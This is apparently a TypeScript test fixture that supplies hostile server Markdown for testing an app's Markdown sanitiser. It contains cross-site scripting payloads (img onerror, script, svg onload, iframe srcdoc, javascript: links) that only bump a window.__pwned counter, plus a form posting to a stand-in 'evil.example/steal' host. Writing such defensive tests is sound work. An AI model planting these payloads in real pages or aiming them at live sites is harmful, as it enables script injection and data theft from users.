/**
 * Server Markdown that tries to run script, navigate the app's view or submit a form; every attempt
 * counts itself in `window.__pwned`. Its links are named so a test can tap each; only "外部链接" is a
 * web address.
 */
export const HOSTILE_MARKDOWN = [
  '# 公告',
  '<img src="x" onerror="window.__pwned=(window.__pwned||0)+1">',
  '<script>window.__pwned=(window.__pwned||0)+1</script>',
  '<svg onload="window.__pwned=(window.__pwned||0)+1"><circle r="5"></circle></svg>',
  '<iframe src="/" onload="window.__pwned=(window.__pwned||0)+1"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '[脚本链接](javascript:window.__pwned=1)',
  '<a href="javascript:window.__pwned=1">HTML脚本链接</a>',
  '<a href="/?route=/dev/gallery">站内链接</a>',
  '<form action="https://evil.example/steal"><button>提交表单</button></form>',
  '[外部链接](https://outside.example/news)',
].join('\n\n');

/** The links of the corpus that must open nothing. */
export const HOSTILE_LINKS = ['脚本链接', 'HTML脚本链接', '站内链接'];

/** The one web link of the corpus, and where it leads. */
export const OUTSIDE_LINK = { name: '外部链接', url: 'https://outside.example/news' };
